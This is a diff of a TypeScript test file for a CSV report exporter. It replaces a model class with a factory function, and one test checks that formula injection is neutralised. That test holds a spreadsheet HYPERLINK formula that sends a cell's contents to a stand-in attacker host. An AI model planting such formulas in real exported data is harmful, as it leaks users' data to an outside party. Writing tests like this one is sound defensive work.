@@ -1,6 +1,6 @@
 import Papa from 'papaparse';
 import { describe, expect, it } from 'vitest';
-import { RecordItemModel } from '@/features/shared/records/record_item_model';
+import { recordItem } from '@/features/shared/records/record_item';
 import type { ReportRecord } from './report_record';
 import {
   byteOrderMark,
@@ -13,7 +13,7 @@ import {
 } from './reports_csv';
 
 const approved: ReportRecord = {
-  item: new RecordItemModel({
+  item: recordItem({
     recordId: '41',
     submittedDatetime: new Date(2026, 11, 20, 7, 5, 9),
     submittedBy: 'Ram Thapa',
@@ -35,7 +35,7 @@ const approved: ReportRecord = {
 };
 
 const pending: ReportRecord = {
-  item: new RecordItemModel({ recordId: '42', status: 'Pending', approvedBy: 'stale name' }),
+  item: recordItem({ recordId: '42', status: 'Pending', approvedBy: 'stale name' }),
   submittedDatetimeNep: null,
   latitude: null,
   longitude: null,
@@ -111,7 +111,7 @@ describe('reportsCsv', () => {
 
   it('writes a remark that a spreadsheet would run as a formula as text', () => {
     const formula = '=HYPERLINK("http://evil.example/?x="&A1,"Open")';
-    const record = { ...approved, item: new RecordItemModel({ recordId: '43', remarks: formula }) };
+    const record = { ...approved, item: recordItem({ recordId: '43', remarks: formula }) };
     const text = reportsCsv([record], { headers: csvHeadersEn, nepali: false });
     const parsed = Papa.parse<string[]>(text.slice(1), { skipEmptyLines: true });
     expect(parsed.data[1]?.[9]).toBe(`'${formula}`);
